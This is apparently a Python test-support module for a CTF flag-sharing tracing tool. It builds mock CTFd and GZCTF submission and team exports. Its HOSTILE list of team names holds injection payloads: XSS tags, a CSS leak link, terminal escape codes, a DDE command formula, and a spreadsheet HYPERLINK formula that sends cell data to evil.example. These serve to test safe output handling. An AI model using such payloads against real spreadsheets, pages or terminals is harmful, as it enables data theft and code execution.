"""Shared by the tracing tests: the repository, the tool's own modules,
running the tool, the event's files, and exports shaped as the platforms
give them: CTFd's API responses and CSV, GZCTF's list of submissions."""
import csv
import io
import json
import sys
from pathlib import Path


REPO = Path(__file__).resolve().parents[2]
sys.path[:0] = [str(REPO / "tools"), str(REPO / "tests/support")]
from build_facts import FACTS  # noqa: E402
from event_tool import key, tool, write  # noqa: E402,F401 (for the tests)
from ci_rule import missing  # noqa: E402,F401 (for the tests)
from vexmor_event import decoys, derive  # noqa: E402

LENGTH = FACTS["signal_length"]


def csv_file(path, header, rows):
    text = io.StringIO()
    csv.writer(text, lineterminator="\r\n").writerows([header, *rows])
    return write(path, text.getvalue())


def json_file(path, value):
    return write(path, json.dumps(value, indent=1))


# CTFd's responses, as its API gives them to an admin: GET
# /api/v1/submissions and GET /api/v1/teams, each a page of a paged listing.
def ctfd_page(items, page=1, pages=1, per_page=50, total=None):
    return {"success": True, "data": items,
            "meta": {"pagination": {"page": page, "next": page + 1 if page < pages else None,
                                    "prev": page - 1 if page > 1 else None, "pages": pages,
                                    "per_page": per_page, "total": len(items) if total is None else total}}}


def ctfd_submission(ident, team_id, team_name, provided, date, kind="correct", user_id=None):
    user_id = user_id if user_id is not None else 100 + team_id
    return {"challenge_id": 3, "challenge": {"id": 3, "name": "vexmor", "category": "reversing", "value": 500},
            "date": date, "id": ident, "ip": f"203.0.113.{team_id % 250}", "provided": provided,
            "team": {"id": team_id, "name": team_name}, "team_id": team_id, "type": kind,
            "user": {"id": user_id, "name": f"player{user_id}"}, "user_id": user_id}


def ctfd_team(ident, name):
    return {"affiliation": None, "banned": False, "bracket_id": None, "captain_id": 100 + ident, "country": None,
            "created": "2025-06-20T08:00:00+00:00", "email": None, "fields": [], "hidden": False, "id": ident,
            "name": name, "oauth_id": None, "website": None}


# CTFd's CSV export of its submissions table, and of its teams table.
CTFD_SUBMISSION_COLUMNS = ["id", "challenge_id", "user_id", "team_id", "ip", "provided", "type", "date"]
CTFD_TEAM_COLUMNS = ["id", "oauth_id", "name", "email", "password", "secret", "website", "affiliation", "country",
                     "bracket_id", "hidden", "banned", "captain_id", "created"]


def ctfd_team_row(ident, name):
    return [ident, "", name, "", "", "", "", "", "", "", 0, 0, 100 + ident, "2025-06-20 08:00:00"]


# GZCTF's list of a game's submissions.
def gzctf_submission(team, answer, time, status="Accepted", user="player", challenge="vexmor"):
    return {"answer": answer, "status": status, "time": time, "user": user, "team": team, "challenge": challenge}


HOSTILE = ["<img src=x onerror=alert(1)>", "</svg><script>alert(2)</script>", "Evil\u202eteam.exe",
           '=HYPERLINK("http://evil.example/?"&A1,"click")', "Evil\x1b]0;owned\x07\x1b[2J",
           '<link rel="stylesheet" href="http://127.0.0.1:9/leak.css">', "+cmd|' /C calc'!A0", "Plain"]


def hostile_event(tmp_path, key):  # noqa: F811 (key is the fixture's value)
    """A roster of hostile names, each submitting the next one's signal (a
    ring of them all) and the next one's decoy."""
    roster = write(tmp_path / "teams.txt", "\n".join(HOSTILE) + "\n")
    teams = derive.teams_of(key.read_bytes(), b"vexmor{*}", names=HOSTILE)
    made = decoys.Decoys(key.read_bytes(), b"vexmor{*}", teams, 1)
    rows = []
    for n, team in enumerate(teams):
        following = teams[(n + 1) % len(teams)]
        rows += [(team.name, following.signal.decode(), f"2025-06-21T10:{n:02d}:00Z"),
                 (team.name, made.of[following.slot, 1].decode(), f"2025-06-21T11:{n:02d}:00Z")]
    return roster, csv_file(tmp_path / "s.csv", ["team", "signal", "date"], rows)
